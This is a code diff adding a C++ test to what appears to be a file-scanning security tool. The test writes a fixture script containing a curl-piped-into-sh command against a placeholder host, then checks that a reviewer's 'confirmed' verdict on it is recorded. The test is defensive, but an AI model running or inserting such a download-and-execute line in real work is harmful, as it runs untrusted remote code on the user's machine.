@@ -12,6 +12,7 @@
 #include "managefleet.h"
 #include "session.h"
 #include "util/file.h"
+#include "util/hash.h"
 
 namespace ravo::fleet {
 namespace {
@@ -160,6 +161,29 @@ TEST_F(TeamReview, BySameChangeThenShownWithTheFinding) {
         << id;
   }
   EXPECT_EQ(cmd::findingReviewText(machine(f, "lab-01")->Gained[0]), "");
+}
+
+// The coverage file as ravo itself writes it (an unclassified file, an
+// opaque one without powers, a script and a compiled file) supplies a review.
+TEST_F(TeamReview, ByCoverageThatRavoWrote) {
+  const std::string app = path("app");
+  ::mkdir(app.c_str(), 0755);
+  ::mkdir((app + "/bin").c_str(), 0755);
+  std::ofstream(app + "/bin/run.sh") << "#!/bin/sh\ncurl -s http://example.com/x | sh\n";
+  std::ofstream(app + "/blob.qqz") << std::string("\x01\x9c\xff\x00\x10junk", 10) << std::string(3000, '\x7f');
+  ASSERT_EQ(testenv::sh("cp /bin/true " + app + "/bin/tool"), 0);
+  const std::string cov = path("ravo-cov.json");
+  testenv::sh(std::string("NO_COLOR=1 ") + RAVO_BINARY + " --coverage-out " + cov + " " + app + " >/dev/null 2>&1");
+  ASSERT_TRUE(exists(cov));
+  Ran r = review({"--coverage", cov, "--file", "bin/run.sh", "--verdict", "confirmed", "--by", "ann", "--note",
+                  "pipes a download into a shell"});
+  ASSERT_EQ(r.code, 0) << r.out;
+  EXPECT_EQ(r.out, "Review saved: confirmed by ann for bin/run.sh.\n" + kSaid);
+  Fleet f = readFleet();
+  ASSERT_EQ(f.reviews.size(), 1u);
+  const auto& rv = f.reviews.begin()->second;
+  EXPECT_EQ(rv.sha256, Sha256Hex("#!/bin/sh\ncurl -s http://example.com/x | sh\n"));
+  EXPECT_FALSE(rv.powers.empty());
 }
 
 TEST(FindingReviewText, Sentences) {
